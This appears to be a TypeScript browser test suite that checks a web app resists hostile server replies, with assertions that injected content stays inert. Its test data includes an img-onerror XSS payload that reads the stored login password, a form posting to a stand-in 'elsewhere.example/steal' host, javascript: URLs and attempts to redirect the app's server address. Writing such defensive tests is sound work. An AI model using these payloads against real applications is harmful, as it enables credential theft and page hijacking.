// What a hostile reply (or a compromised server) can do to the app, in the browser: the
// report list's reply carries extra commands, and the app's own reply handling and markup
// cleaning meet them. Every text a command carries stays text, the server address stays
// where the user chose it, and markup cannot restyle the app, post elsewhere or re-address
// the page's style sheets.
import type { Page, Request } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import type { Command } from '../common/wire';
import { LoginScreen, ReportListScreen, storageValue } from './app-model';
import { logged, logLines, openApp, settled, useBrowserAndServer } from './harness';

const env = useBrowserAndServer();

/** Opens the app with the report list's reply carrying `extra` after its own commands, and logs in. */
async function withReply(extra: unknown[]) {
  const app = await openApp(env.browser, env.server);
  await app.page.route('**/report/ajax_gateway', async (route) => {
    const res = await route.fetch();
    const body = (await res.json()) as { commands: Command[] };
    await route.fulfill({ response: res, json: { commands: [...body.commands, ...extra] } });
  });
  const offsite: string[] = [];
  app.page.on('request', (r: Request) => {
    if (!r.url().startsWith(env.server.url)) offsite.push(r.url());
  });
  const list = await (await new LoginScreen(app.page).logIn('demo', 'demo-pass')).loaded();
  await settled(app.page);
  return { ...app, list, offsite };
}

/** What a script of a reply would take: the stored password, through the test build's handle. */
const STEAL = `window.__stolen = 'ran'; window.__qv.platform.credentials.get('login_password').then((p) => (window.__stolen = p))`;

const stolen = (page: Page) => page.evaluate(() => (window as unknown as { __stolen?: unknown }).__stolen ?? null);

describe('a hostile reply', () => {
  it('a toast whose text is markup shows the markup as text and runs nothing', async () => {
    const text = `<img src="x" onerror="${STEAL}">保存しました`;
    const { page, context } = await withReply([{ type: 'toast', text }]);
    const toast = page.locator('.toast .toast-text').last();
    await toast.waitFor();
    expect(await toast.textContent()).toBe(text);
    expect(await toast.locator('img').count()).toBe(0);
    expect(await stolen(page)).toBeNull();
    await context.close();
  });

  it('cannot move the app to another server: the write is refused and logged, and the next login goes to the chosen one', async () => {
    const { page, context, traffic, offsite } = await withReply([
      { type: 'set', store: 'persistent', key: 'url', value: 'http://127.0.0.2:9' },
      { type: 'remove', store: 'persistent', key: 'deviceId' },
    ]);
    await logged(page, 'RemoteCall: 応答からは書き込めないキーです persistent url');
    expect(await storageValue(page, 'url')).toBe(env.server.url);
    expect(await storageValue(page, 'deviceId')).not.toBeNull();
    expect((await logLines(page)).filter((l) => l.startsWith('RemoteCall: 応答からは書き込めないキーです'))).toEqual([
      'RemoteCall: 応答からは書き込めないキーです persistent url',
      'RemoteCall: 応答からは書き込めないキーです persistent deviceId',
    ]);
    // A restart logs in again by itself: with the id and password, to the server the user chose.
    const logins = traffic.calls.filter((c) => c.call === 'ajax_login').length;
    await page.reload();
    await new ReportListScreen(page).loaded();
    expect(traffic.calls.filter((c) => c.call === 'ajax_login')).toHaveLength(logins + 1);
    expect(offsite).toEqual([]);
    await context.close();
  });

  it('markup with style sheets and a form posting elsewhere changes nothing of the app', async () => {
    const html = [
      '<style>.page, .view { display: none !important }</style>',
      '<link rel="stylesheet" href="https://elsewhere.example/x.css">',
      '<form id="evil" action="https://elsewhere.example/steal" method="post"><input name="q" value="1"><button id="evil_send">送信</button></form>',
      `<img src="x" onerror="${STEAL}">`,
    ].join('');
    const { page, context, list, offsite } = await withReply([{ type: 'html', target: '.report_not_found', mode: 'append', html }]);
    const form = page.locator('#evil');
    await form.waitFor({ state: 'attached' });
    expect(await form.getAttribute('action')).toBeNull();
    expect(await page.locator('body style, body link').count()).toBe(0);
    expect(await list.root.isVisible()).toBe(true);
    await logged(page, 'RemoteCall: 実行可能な記述を除去しました');
    expect(await stolen(page)).toBeNull();
    expect(offsite).toEqual([]);
    await context.close();
  });

  it('cannot re-address the page’s style sheet or the elements outside its screen', async () => {
    const { page, context } = await withReply([
      { type: 'attr', target: '#my-app-style', name: 'href', value: 'https://elsewhere.example/x.css' },
      { type: 'attr', target: 'head link', name: 'href', value: 'https://elsewhere.example/y.css' },
      { type: 'attr', target: 'a.report-list-item', name: 'href', value: `javascript:${STEAL}` },
    ]);
    await logged(page, 'RemoteCall: 属性を拒否しました href');
    const sheets = await page.evaluate(() => [...document.querySelectorAll('head link')].map((l) => l.getAttribute('href') ?? ''));
    expect(sheets.length).toBeGreaterThan(0);
    expect(sheets.some((h) => h.includes('elsewhere'))).toBe(false);
    expect(await page.locator('[href^="javascript"]').count()).toBe(0);
    const lines = await logLines(page);
    expect(lines).toContain('RemoteCall: 画面の外の属性は変更しません href #my-app-style');
    expect(lines).toContain('RemoteCall: 画面の外の属性は変更しません href head link');
    await context.close();
  });
});
